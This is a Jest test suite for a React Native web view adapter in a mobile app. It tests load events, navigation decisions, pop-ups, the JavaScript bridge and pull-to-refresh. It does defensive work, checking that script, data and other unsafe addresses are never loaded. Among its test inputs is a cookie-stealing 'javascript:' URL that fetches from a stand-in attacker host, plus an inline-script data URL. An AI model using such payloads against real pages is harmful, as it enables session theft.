// The library's real JS layer runs; only its native module is mocked (test/setup_app.ts).
import { settle } from '../../../../test/settle';
import { act, render, screen } from '@testing-library/react-native';
import { renderStateWebView } from '../../../../test/state_web_view';
import { loggedLines } from '../../../../test/logged_lines';
import { readFileSync } from 'fs';
import NativeModule from 'react-native-webview/lib/NativeRNCWebViewModule';
import { SITE_HOME, SITE_ORIGIN } from '../../../config';
import { _VelmarinAppState } from '../../../velmarin_app/velmarin_app_state';
import { createFakePorts } from '../../fakes';
import * as bridge from '../js_bridge';
import { PullToRefreshController } from '../pull_to_refresh';
import type { LoadErrorInfo, NavigationDecision, WebViewController, WebViewProps } from '../web_view';
import { NativeWebView } from './native_web_view';
import { RncWebViewController } from './controller';
import { PageLoadEvents, UNMARKED_FINISH_DELAY_MS } from './page_load_events';
import { ar } from '../../../i18n/ar';
import { createSession } from '../../../session/session_end';

jest.mock('react-native/Libraries/ReactNative/RendererProxy', () => ({
  ...jest.requireActual('react-native/Libraries/ReactNative/RendererProxy'),
  dispatchCommand: jest.fn(),
}));
const { dispatchCommand } = jest.requireMock('react-native/Libraries/ReactNative/RendererProxy') as {
  dispatchCommand: jest.Mock;
};
const lockAnswers = NativeModule.shouldStartLoadWithLockIdentifier as jest.Mock;

const PAGE = `${SITE_ORIGIN}/velmarin/user/courses`;
const OTHER = `${SITE_ORIGIN}/velmarin/user/lessons`;

/** Records what the adapter reports to the screen. */
class Screen {
  readonly events: string[] = [];
  /** The top documents the view reported as committed, apart from the load events. */
  readonly commits: string[] = [];
  readonly controllers: WebViewController[] = [];
  decide: (url: string | undefined) => NavigationDecision | Promise<NavigationDecision> = () => 'allow';
  readonly props: WebViewProps = {
    testID: 'web-view',
    initialUrl: SITE_HOME,
    pullToRefresh: undefined,
    onCreated: (c) => this.controllers.push(c),
    onLoadStart: (url) => this.events.push(`start ${url}`),
    onPageCommitted: (url) => this.commits.push(url),
    onLoadStop: (url) => this.events.push(`stop ${url}`),
    onLoadError: (request: { url: string }, error: LoadErrorInfo) =>
      this.events.push(`error ${request.url} ${error.code} ${error.description}`),
    shouldOverrideUrlLoading: (url) => {
      this.events.push(`decide ${url}`);
      return this.decide(url);
    },
  };
  get controller(): WebViewController {
    return this.controllers[this.controllers.length - 1];
  }
}

const host = () => screen.getByTestId('web-view');

/** A native event as React Native hands it to the host component's prop. */
function nativeEvent<T extends object>(fields: T) {
  let prevented = false;
  return {
    nativeEvent: { target: 1, title: '', canGoForward: false, canGoBack: false, loading: false, ...fields },
    persist() {},
    preventDefault() {
      prevented = true;
    },
    isDefaultPrevented: () => prevented,
  };
}

async function emit(prop: string, fields: object): Promise<unknown> {
  let result: unknown;
  await act(async () => {
    result = host().props[prop](nativeEvent(fields));
  });
  return result;
}

async function advance(ms: number): Promise<void> {
  await act(async () => {
    jest.advanceTimersByTime(ms);
  });
}

const commands = () => dispatchCommand.mock.calls.map(([, name, args]) => [name, ...args]);

async function mount(screenDouble = new Screen()) {
  const view = await render(<NativeWebView {...screenDouble.props} />);
  await advance(0);
  screenDouble.events.length = 0;
  return { screen: screenDouble, view };
}

beforeEach(() => {
  jest.useFakeTimers();
});

afterEach(() => {
  jest.useRealTimers();
});

describe('created', () => {
  it('hands over one controller and reports the first address as a load start', async () => {
    const s = new Screen();
    await render(<NativeWebView {...s.props} />);
    expect(s.controllers).toHaveLength(1);
    expect(host().props.source).toEqual({ uri: SITE_HOME });
    await advance(0);
    expect(s.events).toEqual([`start ${SITE_HOME}`]);
  });

  it('keeps its view when the screen hands it a new pull-to-refresh controller', async () => {
    const { screen: s, view } = await mount();
    const moduleName = host().props.messagingModuleName;
    const refresh = new PullToRefreshController({ color: '#2196F3', enabled: true, onRefresh: () => {} });
    await view.rerender(<NativeWebView {...s.props} pullToRefresh={refresh} />);
    expect(host().props.messagingModuleName).toBe(moduleName);
    expect(s.controllers).toHaveLength(1);
  });

  it('passes the settings to the native view', async () => {
    await mount();
    expect(host().props).toMatchObject({
      javaScriptEnabled: true,
      userAgent:
        'Mozilla/5.0 (Linux; Android qtx; Mobile) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/91.0.4472.77 Mobile Safari/537.36',
      cacheEnabled: false,
      domStorageEnabled: true,
      thirdPartyCookiesEnabled: true,
      saveFormDataDisabled: false,
      mediaPlaybackRequiresUserAction: true,
      setBuiltInZoomControls: true,
      setDisplayZoomControls: false,
      textZoom: 100,
      scalesPageToFit: true,
      minimumFontSize: 8,
      geolocationEnabled: true,
      geolocationOrigin: SITE_ORIGIN,
      downloadingMessage: ar.downloads.started,
      lackPermissionToDownloadMessage: ar.downloads.noStoragePermission,
      allowsFullscreenVideo: true,
      setSupportMultipleWindows: true,
      // Jest runs as a development build; the release bundle's is checked on Hermes (native check).
      webviewDebuggingEnabled: true,
      hasOnOpenWindowEvent: true,
      messagingEnabled: true,
      injectedJavaScriptBeforeContentLoaded: bridge.BRIDGE_SCRIPT,
      injectedJavaScriptBeforeContentLoadedForMainFrameOnly: false,
    });
  });
});

describe('load start', () => {
  it('reports a page start', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    expect(s.events).toEqual([`start ${PAGE}`]);
  });

  it('reports a load of its own once, not again when the page starts', async () => {
    const { screen: s } = await mount();
    await act(() => s.controller.loadUrl(PAGE));
    await advance(0);
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'historyUpdated', canGoBack: true });
    expect(s.events).toEqual([`start ${PAGE}`]);
  });

  it('reports a redirect of its own load as the start of the new address', async () => {
    const { screen: s } = await mount();
    await act(() => s.controller.loadUrl(PAGE));
    await advance(0);
    await emit('onLoadingStart', { url: OTHER, navigationPhase: 'pageStarted' });
    expect(s.events).toEqual([`start ${PAGE}`, `start ${OTHER}`]);
  });

  it('reports no start for a history change, but follows its address and history', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingStart', { url: `${PAGE}#part-2`, navigationPhase: 'historyUpdated', canGoBack: true });
    expect(s.events).toEqual([]);
    await expect(s.controller.getUrl()).resolves.toBe(`${PAGE}#part-2`);
    await expect(s.controller.canGoBack()).resolves.toBe(true);
  });

  it.each([
    ['a commit that is still loading is a page start', true, [`start ${PAGE}`]],
    ['a history change (not loading) is none', false, []],
  ])('without the native patch, %s', async (_case, loading, events) => {
    const { screen: s } = await mount();
    await emit('onLoadingStart', { url: PAGE, loading });
    expect(s.events).toEqual(events);
  });
});

describe('load stop', () => {
  it('reports a finished page at once', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingFinish', { url: PAGE, navigationPhase: 'pageFinished' });
    expect(s.events).toEqual([`stop ${PAGE}`]);
  });

  it('without the native patch, reports a finish shortly after it arrived', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingFinish', { url: PAGE });
    expect(s.events).toEqual([]);
    await advance(UNMARKED_FINISH_DELAY_MS);
    expect(s.events).toEqual([`stop ${PAGE}`]);
  });

  it('without the native patch, reports a failed load as an error only, never a stop first', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingFinish', { url: PAGE });
    await emit('onLoadingError', { url: PAGE, code: -2, description: 'net::ERR_NAME_NOT_RESOLVED' });
    await advance(1000);
    expect(s.events).toEqual([`error ${PAGE} -2 net::ERR_NAME_NOT_RESOLVED`]);
  });
});

describe('load error', () => {
  it('reports the failed address and code, and keeps the library from drawing its own error page', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingError', { url: PAGE, code: -8, description: 'net::ERR_TIMED_OUT' });
    expect(s.events).toEqual([`error ${PAGE} -8 net::ERR_TIMED_OUT`]);
    expect(screen.queryByText('Error loading page')).toBeNull();
  });
});

describe('geolocation origin', () => {
  it('reaches the native view: the host component and its codegen source both carry the prop', () => {
    // Without the library patch React Native drops a prop that the view config does not list.
    const { __INTERNAL_VIEW_CONFIG } = jest.requireActual('react-native-webview/lib/RNCWebViewNativeComponent');
    expect(__INTERNAL_VIEW_CONFIG.validAttributes).toMatchObject({ geolocationEnabled: true, geolocationOrigin: true });
    const codegenSource = readFileSync(
      require.resolve('react-native-webview/src/RNCWebViewNativeComponent.ts'),
      'utf8',
    );
    expect(codegenSource).toMatch(/^\s*geolocationOrigin\?: string;$/m);
  });
});

describe('navigation decision', () => {
  async function ask(url: string, extra: object = {}) {
    await emit('onShouldStartLoadWithRequest', {
      url,
      lockIdentifier: 7,
      navigationType: 'other',
      isTopFrame: true,
      ...extra,
    });
    return lockAnswers.mock.calls.map(([allow]) => allow);
  }

  it.each([
    ['allow', true],
    ['cancel', false],
  ] as const)('answers a synchronous %s at once', async (decision, allowed) => {
    const { screen: s } = await mount();
    s.decide = () => decision;
    expect(await ask(PAGE)).toEqual([allowed]);
    expect(s.events).toEqual([`decide ${PAGE}`]);
  });

  it('offers every scheme to the decision, none to the library', async () => {
    const { screen: s } = await mount();
    s.decide = () => 'cancel';
    await ask('tel:+201000000000');
    await ask('intent://scan/#Intent;scheme=zxing;end');
    expect(s.events).toEqual(['decide tel:+201000000000', 'decide intent://scan/#Intent;scheme=zxing;end']);
  });

  it('cancels at once while the launcher decides, and loads the address itself when it is allowed', async () => {
    const { screen: s } = await mount();
    let answer!: (d: NavigationDecision) => void;
    s.decide = () => new Promise((resolve) => (answer = resolve));
    expect(await ask('https://t.me/velmarin')).toEqual([false]);
    expect(commands()).toEqual([]);
    await act(async () => answer('allow'));
    expect(commands()).toEqual([['loadUrl', 'https://t.me/velmarin']]);
  });

  it('loads nothing when the launcher path ends in cancel', async () => {
    const { screen: s } = await mount();
    s.decide = async () => 'cancel' as const;
    await ask('https://t.me/velmarin');
    await settle();
    expect(commands()).toEqual([]);
  });

  it('does not load an allowed sub-frame address into the main frame', async () => {
    const { screen: s } = await mount();
    s.decide = async () => 'allow' as const;
    expect(await ask('https://www.facebook.com/plugins/page.php', { isTopFrame: false })).toEqual([false]);
    await settle();
    expect(commands()).toEqual([]);
  });

  it('reports an empty address as absent', async () => {
    const { screen: s } = await mount();
    s.decide = () => 'cancel';
    await ask('');
    expect(s.events).toEqual(['decide undefined']);
  });
});

describe('pop-ups', () => {
  it.each([
    ['an allowed address loads in the main view', () => 'allow' as const, [['loadUrl', OTHER]]],
    ['a cancelled address loads nowhere', () => 'cancel' as const, []],
    [
      'an address the launcher leaves to the web view loads in the main view',
      async () => 'allow' as const,
      [['loadUrl', OTHER]],
    ],
    ['an address opened in another app loads nowhere', async () => 'cancel' as const, []],
  ])('%s', async (_case, decide, loaded) => {
    const { screen: s } = await mount();
    s.decide = decide;
    await emit('onOpenWindow', { targetUrl: OTHER });
    await settle();
    expect(s.events[0]).toBe(`decide ${OTHER}`);
    expect(commands()).toEqual(loaded);
  });
});

describe('bridge messages', () => {
  it("hands each message to the bridge with the sender's address, this view's handlers and its injection", async () => {
    const handled = jest.spyOn(bridge, 'handleBridgeMessage').mockImplementation(() => {});
    const { screen: s } = await mount();
    const handler = () => 'ok';
    s.controller.addJavaScriptHandler('sendLoginData', handler);
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    await emit('onMessage', { data: '{"id":1}', url: `${SITE_ORIGIN}/login` });
    const [data, sender, handlers, inject] = handled.mock.calls[0];
    expect([data, sender]).toEqual(['{"id":1}', { origin: `${SITE_ORIGIN}/login`, committedUrl: PAGE }]);
    expect(handlers.get('sendLoginData')).toBe(handler);
    inject('window.answer(1);');
    expect(commands()).toEqual([['injectJavaScript', 'window.answer(1);']]);
    handled.mockRestore();
  });
});

describe('committed top document', () => {
  const FOREIGN = 'https://evil.example/frames-the-site';
  const SITE_ADDRESS = `${SITE_ORIGIN}/velmarin/user/downloads/notes.pdf`;

  /** The foreign page has committed; then `ask` has the app load a site address. */
  async function foreignThen(ask: (s: Screen) => Promise<void>) {
    const { screen: s, view } = await mount();
    await emit('onLoadingStart', { url: FOREIGN, navigationPhase: 'pageStarted' });
    await emit('onLoadingFinish', { url: FOREIGN, navigationPhase: 'pageFinished' });
    await ask(s);
    await settle();
    await advance(0);
    return { s, view };
  }

  it.each([
    [
      "the foreign page's pop-up",
      async () => {
        await emit('onOpenWindow', { targetUrl: SITE_ADDRESS });
      },
    ],
    ['a load the app starts', async (s: Screen) => act(() => s.controller.loadUrl(SITE_ADDRESS))],
  ])('stays the foreign page while %s of a site address never commits', async (_case, ask) => {
    const { s } = await foreignThen(ask);
    // The app announced the load and sent it; the view committed nothing.
    expect(commands()).toEqual([['loadUrl', SITE_ADDRESS]]);
    expect(s.events).toContain(`start ${SITE_ADDRESS}`);
    expect(s.controller.committedUrl()).toBe(FOREIGN);
  });

  it('becomes the site address once the view reports its page start', async () => {
    const { s } = await foreignThen(async (s) => act(() => s.controller.loadUrl(SITE_ADDRESS)));
    await emit('onLoadingStart', { url: SITE_ADDRESS, navigationPhase: 'pageStarted' });
    expect(s.controller.committedUrl()).toBe(SITE_ADDRESS);
  });

  it.each([
    ['a page start', { navigationPhase: 'pageStarted' }],
    ['a history change of the page shown', { navigationPhase: 'historyUpdated' }],
    ['an unmarked commit (no native patch)', { loading: true }],
    ['an unmarked history change (no native patch)', { loading: false }],
  ])('follows %s', async (_case, fields) => {
    const { screen: s } = await mount();
    await emit('onLoadingStart', { url: PAGE, ...fields });
    expect(s.controller.committedUrl()).toBe(PAGE);
  });

  it.each([
    ['a page start', { navigationPhase: 'pageStarted' }, true],
    [
      'a history change of the page shown (pushState, replaceState, a fragment)',
      { navigationPhase: 'historyUpdated' },
      false,
    ],
    ['an unmarked commit (no native patch)', { loading: true }, true],
    ['an unmarked history change (no native patch)', { loading: false }, false],
  ])('tells the screen of a new document only for %s', async (_case, fields, commits) => {
    const { screen: s } = await mount();
    await emit('onLoadingStart', { url: PAGE, ...fields });
    await emit('onLoadingFinish', { url: PAGE, navigationPhase: 'pageFinished' });
    expect(s.commits).toEqual(commits ? [PAGE] : []);
  });

  it('tells of the commit of a load the app announced, which reports no second load start', async () => {
    const { s } = await foreignThen(async (s) => act(() => s.controller.loadUrl(SITE_ADDRESS)));
    expect(s.commits).toEqual([FOREIGN]);
    await emit('onLoadingStart', { url: SITE_ADDRESS, navigationPhase: 'pageStarted' });
    expect(s.events.filter((e) => e === `start ${SITE_ADDRESS}`)).toHaveLength(1);
    expect(s.commits).toEqual([FOREIGN, SITE_ADDRESS]);
  });

  it('is none before the first commit, none from a finish, and none once the view has gone', async () => {
    const { screen: s, view } = await mount();
    // The first address is announced when the view is created; it has not committed.
    expect(s.controller.committedUrl()).toBeUndefined();
    await emit('onLoadingFinish', { url: PAGE, navigationPhase: 'pageFinished' });
    await emit('onLoadingError', { url: OTHER, code: -2, description: 'net::ERR_NAME_NOT_RESOLVED' });
    expect(s.controller.committedUrl()).toBeUndefined();
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    await view.unmount();
    expect(s.controller.committedUrl()).toBeUndefined();
  });

  it('starts afresh with the new view after a renderer crash', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    await emit('onRenderProcessGone', { didCrash: true });
    expect(s.controller.committedUrl()).toBeUndefined();
  });

  it('hands a bridge call the document committed when it arrived, not the address on its way', async () => {
    const seen: unknown[] = [];
    const { s } = await foreignThen(async (s) => {
      s.controller.addJavaScriptHandler('getPushToken', (_args, sender) => seen.push(sender));
      await emit('onOpenWindow', { targetUrl: SITE_ADDRESS });
    });
    const call = JSON.stringify({ handler: 'getPushToken', id: 9, args: [] });
    await emit('onMessage', { data: call, url: SITE_ORIGIN });
    await emit('onLoadingStart', { url: SITE_ADDRESS, navigationPhase: 'pageStarted' });
    await emit('onMessage', { data: call, url: SITE_ORIGIN });
    expect(seen).toEqual([
      { origin: SITE_ORIGIN, committedUrl: FOREIGN },
      { origin: SITE_ORIGIN, committedUrl: SITE_ADDRESS },
    ]);
    expect(s.controllers).toHaveLength(1);
  });

  it.each([
    ['nothing has committed yet', [], 0],
    ['a foreign page is shown, a load of the site on its way', [FOREIGN], 0],
    ['a site page is shown', [FOREIGN, PAGE], 1],
    ['the site page moved on to a foreign page', [PAGE, FOREIGN], 0],
  ])('injects a page event for the site only while a site document is shown: %s', async (_case, pages, injected) => {
    const { screen: s } = await mount();
    for (const url of pages) await emit('onLoadingStart', { url, navigationPhase: 'pageStarted' });
    await act(() => s.controller.loadUrl(SITE_HOME));
    dispatchCommand.mockClear();
    s.controller.dispatchPageEvent('velmarinpushtoken', { token: 't' }, SITE_ORIGIN);
    expect(commands()).toHaveLength(injected);
  });
});

describe('renderer crash', () => {
  it('opens a new view with a new controller on the last address; the old controller is inert', async () => {
    const { screen: s } = await mount();
    const before = host().props.messagingModuleName;
    const old = s.controller;
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'historyUpdated' });
    await emit('onRenderProcessGone', { didCrash: true });
    expect(loggedLines()).toEqual([`Web view renderer crashed; reopening ${PAGE}`]);
    expect(host().props.messagingModuleName).not.toBe(before);
    expect(host().props.source).toEqual({ uri: PAGE });
    expect(s.controllers).toHaveLength(2);
    await old.loadUrl(OTHER);
    await expect(old.canGoBack()).resolves.toBe(false);
    expect(commands()).toEqual([]);
    await advance(0);
    expect(s.events).toEqual([`start ${PAGE}`]);
  });
});

describe('controller', () => {
  it('sends each command to the native view, a load of the shown address too', async () => {
    const { screen: s } = await mount();
    const c = s.controller;
    await act(async () => {
      await c.loadUrl(SITE_HOME);
      await c.loadUrl(SITE_HOME);
      await c.reload();
      await c.goBack();
      await c.stopLoading();
    });
    expect(commands()).toEqual([
      ['loadUrl', SITE_HOME],
      ['loadUrl', SITE_HOME],
      ['reload'],
      ['goBack'],
      ['stopLoading'],
    ]);
  });

  it('dispatches a page event by injecting its script into the main frame, and nothing once the view has gone', async () => {
    const { screen: s, view } = await mount();
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    s.controller.dispatchPageEvent('velmarinpushtoken', { token: 't-1' }, SITE_ORIGIN);
    expect(commands()).toEqual([
      ['injectJavaScript', bridge.pageEventScript('velmarinpushtoken', { token: 't-1' }, SITE_ORIGIN)],
    ]);
    await view.unmount();
    s.controller.dispatchPageEvent('velmarinpushtoken', { token: 't-2' }, SITE_ORIGIN);
    expect(commands()).toHaveLength(1);
  });

  it('reports a reload as a load start of the current address', async () => {
    const { screen: s } = await mount();
    await emit('onLoadingFinish', { url: OTHER, navigationPhase: 'pageFinished' });
    await act(() => s.controller.reload());
    await advance(0);
    expect(s.events).toEqual([`stop ${OTHER}`, `start ${OTHER}`]);
  });

  it('ignores every command once its view has left the tree, and leaves no timer', async () => {
    const { screen: s, view } = await mount();
    const c = s.controller;
    await emit('onLoadingFinish', { url: PAGE, navigationPhase: 'pageFinished', canGoBack: true });
    await emit('onLoadingFinish', { url: PAGE });
    await view.unmount();
    await c.loadUrl(PAGE);
    await c.reload();
    await c.goBack();
    c.addJavaScriptHandler('x', () => 1);
    expect(commands()).toEqual([]);
    await expect(c.canGoBack()).resolves.toBe(false);
    await expect(c.getUrl()).resolves.toBeUndefined();
    expect(jest.getTimerCount()).toBe(0);
  });

  it('has no history before its first navigation event, so back leaves the app', async () => {
    const { screen: s } = await mount();
    await expect(s.controller.canGoBack()).resolves.toBe(false);
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'historyUpdated', canGoBack: true });
    await expect(s.controller.canGoBack()).resolves.toBe(true);
  });

  it('once made inert answers no history and ignores every command, until it is active again', async () => {
    const starts: (string | undefined)[] = [];
    const loads = new PageLoadEvents(() => ({
      onLoadStart: (url) => starts.push(url),
      onLoadStop: () => {},
      onLoadError: () => {},
    }));
    const c = new RncWebViewController(SITE_HOME, loads);
    const sent: string[] = [];
    c.attach({
      goBack: () => sent.push('goBack'),
      reload: () => sent.push('reload'),
      stopLoading: () => sent.push('stopLoading'),
      injectJavaScript: (script) => sent.push(`inject ${script}`),
      loadUrl: (url) => sent.push(`loadUrl ${url}`),
    });
    c.onNavigationState(PAGE, true);
    const everything = async () => {
      c.load(OTHER);
      c.inject('1;');
      await c.loadUrl(OTHER);
      await c.reload();
      await c.goBack();
      await c.stopLoading();
      c.addJavaScriptHandler('x', () => 1);
      return { canGoBack: await c.canGoBack(), url: await c.getUrl() };
    };

    c.retire();
    await expect(everything()).resolves.toEqual({ canGoBack: false, url: undefined });
    expect(sent).toEqual([]);
    expect(c.handlers.size).toBe(0);
    expect(jest.getTimerCount()).toBe(0);

    c.activate();
    await expect(everything()).resolves.toEqual({ canGoBack: true, url: PAGE });
    expect(sent).toEqual([`loadUrl ${OTHER}`, 'inject 1;', `loadUrl ${OTHER}`, 'reload', 'goBack', 'stopLoading']);
    expect(c.handlers.has('x')).toBe(true);
    jest.runOnlyPendingTimers();
    expect(starts).toEqual([OTHER, OTHER, PAGE]);
  });
});

/** The two ways a load ends for the pull gesture's indicator. */
const LOAD_ENDS = [
  ['stops', { prop: 'onLoadingFinish', fields: { url: PAGE, navigationPhase: 'pageFinished' } }],
  ['fails', { prop: 'onLoadingError', fields: { url: PAGE, code: -2, description: 'net::ERR_NAME_NOT_RESOLVED' } }],
] as const;

describe('pull to refresh', () => {
  // The refresh control's native view, the frame's parent.
  const refreshControl = () => screen.getByTestId('web-view-refresh-frame').parent!.props;

  it('shows the controller colour and follows its indicator', async () => {
    const pulls: string[] = [];
    const refresh = new PullToRefreshController({
      color: '#2196F3',
      enabled: true,
      onRefresh: () => pulls.push('pulled'),
    });
    const s = new Screen();
    await mount(Object.assign(s, { props: { ...s.props, pullToRefresh: refresh } }));
    expect(refreshControl()).toMatchObject({ colors: ['#2196F3'], enabled: true, refreshing: false });
    await act(async () => refreshControl().onRefresh());
    expect(pulls).toEqual(['pulled']);
    expect(refreshControl().refreshing).toBe(true);
    await act(() => refresh.endRefreshing());
    expect(refreshControl().refreshing).toBe(false);
  });

  it('is on only while the page is at its top, and again when a new page starts', async () => {
    const refresh = new PullToRefreshController({ color: '#2196F3', enabled: true, onRefresh: () => {} });
    const s = new Screen();
    await mount(Object.assign(s, { props: { ...s.props, pullToRefresh: refresh } }));
    await emit('onScroll', { contentOffset: { x: 0, y: 240 } });
    expect(refreshControl().enabled).toBe(false);
    await emit('onScroll', { contentOffset: { x: 0, y: 0 } });
    expect(refreshControl().enabled).toBe(true);
    await emit('onScroll', { contentOffset: { x: 0, y: 240 } });
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'historyUpdated' });
    expect(refreshControl().enabled).toBe(false);
    await emit('onLoadingStart', { url: OTHER, navigationPhase: 'pageStarted' });
    expect(refreshControl().enabled).toBe(true);
  });

  const indicator = refreshControl;
  it.each(LOAD_ENDS)('ends the indicator of a pull that started no refresh once the load %s', async (_case, end) => {
    // A screen that is loading a page refuses the pull and leaves the indicator to the load.
    const refresh = new PullToRefreshController({ color: '#2196F3', enabled: true, onRefresh: () => {} });
    const s = new Screen();
    await mount(Object.assign(s, { props: { ...s.props, pullToRefresh: refresh } }));
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    await act(async () => refreshControl().onRefresh());
    expect(indicator().refreshing).toBe(true);
    await emit(end.prop, end.fields);
    expect(indicator().refreshing).toBe(false);
    expect(refresh.isRefreshing).toBe(false);
  });

  it('is off without a controller', async () => {
    await mount();
    expect(refreshControl().enabled).toBe(false);
  });
});

describe('with the main screen state', () => {
  async function mountState() {
    const ports = createFakePorts();
    const state = new _VelmarinAppState(ports, createSession(ports), { hostKey: 'main' });
    state.initState();
    const view = await renderStateWebView(state);
    await advance(0);
    await emit('onLoadingFinish', { url: SITE_HOME, navigationPhase: 'pageFinished' });
    return { state, ports, view };
  }

  async function close(state: _VelmarinAppState, view: { unmount(): Promise<void> | void }) {
    await view.unmount();
    state.dispose();
    expect(jest.getTimerCount()).toBe(0);
  }

  it.each(LOAD_ENDS)('ends the spinner of a pull during a load once the load %s', async (_case, end) => {
    const { state, view } = await mountState();
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    expect(state.isLoading).toBe(true);
    await act(async () => screen.getByTestId('web-view-refresh-frame').parent!.props.onRefresh());
    expect(loggedLines()).toContain(ar.links.refreshInProgress);
    expect(state.pullToRefreshController?.isRefreshing).toBe(true);
    await emit(end.prop, end.fields);
    await settle();
    expect(state.pullToRefreshController?.isRefreshing).toBe(false);
    await close(state, view);
  });

  it('starts no watchdog for a history change', async () => {
    const { state, view } = await mountState();
    const timers = jest.getTimerCount();
    await emit('onLoadingStart', { url: `${SITE_HOME}#top`, navigationPhase: 'historyUpdated' });
    await emit('onLoadingStart', { url: `${SITE_HOME}?tab=2`, loading: false });
    expect(state.isLoading).toBe(false);
    expect(jest.getTimerCount()).toBe(timers);
    await close(state, view);
  });

  it('shows the loading layer for a load that never commits and times out after 17 seconds', async () => {
    const { state, ports, view } = await mountState();
    await act(() => state._handleLink(PAGE));
    await advance(0);
    expect(state.isLoading).toBe(true);
    await advance(17_000);
    expect(state.getSnapshot()).toMatchObject({ hasError: true, errorMessage: ar.loadErrors.timeout });
    expect(ports.store.values.get('last_url')).toBe(PAGE);
    await close(state, view);
  });

  it('reloads a failed load once through the retry budget, loading the same address again', async () => {
    const { state, view } = await mountState();
    await emit('onLoadingStart', { url: PAGE, navigationPhase: 'pageStarted' });
    await emit('onLoadingError', { url: PAGE, code: -6, description: 'net::ERR_CONNECTION_REFUSED' });
    await settle();
    expect(state.retryCount).toBe(1);
    expect(commands()).toEqual([['loadUrl', PAGE]]);
    await close(state, view);
  });

  // Which apps open what: WhatsApp and the dialler are installed, Telegram and the rest are not.
  const installed = (url: string) => url.startsWith('https://wa.me/') || url.startsWith('tel:');
  const LESSONS = `${SITE_ORIGIN}/velmarin/user/lessons`;

  it.each([
    ['a site page', LESSONS, [LESSONS], []],
    ['a marker link whose app is installed', 'https://wa.me/201000000000', [], ['https://wa.me/201000000000']],
    ['a marker link whose app is missing', 'https://t.me/velmarin', ['https://t.me/velmarin'], []],
    ['a telephone number', 'tel:+201000000000', [], ['tel:+201000000000']],
    ['a script address', 'javascript:alert(document.cookie)', [], []],
    ['a script address in capitals', 'JavaScript:fetch("//evil.example/"+document.cookie)', [], []],
    ['a data address', 'data:text/html,<script>alert(1)</script>', [], []],
    ['a blob address', 'blob:https://ads.example/1b2c', [], []],
    ['the blank page', 'about:blank', [], []],
    ['a packaged file', 'file:///android_asset/index.html', [], []],
    ['a content address', 'content://com.android.contacts/contacts', [], []],
    ['an intent no app takes', 'intent://scan/#Intent;scheme=zxing;end', [], []],
    ['an unknown scheme', 'foo:bar', [], []],
  ])('a pop-up of %s loads only web addresses in the main view', async (_case, url, loaded, opened) => {
    const { state, ports, view } = await mountState();
    ports.launcher.canOpenUrl = installed;
    await emit('onOpenWindow', { targetUrl: url });
    await settle();
    expect(commands()).toEqual(loaded.map((u) => ['loadUrl', u]));
    expect(ports.launcher.opened).toEqual(opened);
    await close(state, view);
  });

  it.each([
    ['a packaged file', 'file:///android_asset/index.html'],
    ['a content address', 'content://com.android.contacts/contacts'],
    ['an intent no app takes', 'intent://scan/#Intent;scheme=zxing;end'],
    ['an unknown scheme', 'foo:bar'],
  ])('a page navigation to %s that no app opens is not loaded by the app', async (_case, url) => {
    const { state, ports, view } = await mountState();
    ports.launcher.canOpenUrl = installed;
    await emit('onShouldStartLoadWithRequest', { url, lockIdentifier: 4, isTopFrame: true });
    await settle();
    expect(lockAnswers.mock.calls.map(([allow]) => allow)).toEqual([false]);
    expect(ports.launcher.asked).toEqual([url]);
    expect(commands()).toEqual([]);
    expect(state.currentUrl).toBe(SITE_HOME);
    expect(state.retryCount).toBe(0);
    await close(state, view);
  });

  it.each([
    ['a site page', LESSONS, true, []],
    ['the blank page', 'about:blank', true, []],
    ['a script address', 'javascript:void(0)', true, []],
    ['a marker link whose app is missing', 'https://t.me/velmarin', false, [['loadUrl', 'https://t.me/velmarin']]],
  ])('a page navigation to %s keeps its outcome', async (_case, url, answer, loaded) => {
    const { state, ports, view } = await mountState();
    ports.launcher.canOpenUrl = installed;
    await emit('onShouldStartLoadWithRequest', { url, lockIdentifier: 5, isTopFrame: true });
    await settle();
    expect(lockAnswers.mock.calls.map(([allow]) => allow)).toEqual([answer]);
    expect(commands()).toEqual(loaded);
    await close(state, view);
  });

  it('sends an external link to its app and keeps the page', async () => {
    const { state, ports, view } = await mountState();
    const answers = await (async () => {
      await emit('onShouldStartLoadWithRequest', {
        url: 'https://wa.me/201000000000',
        lockIdentifier: 3,
        isTopFrame: true,
      });
      await settle();
      return lockAnswers.mock.calls.map(([allow]) => allow);
    })();
    expect(answers).toEqual([false]);
    expect(ports.launcher.opened).toEqual(['https://wa.me/201000000000']);
    expect(commands()).toEqual([]);
    await close(state, view);
  });
});
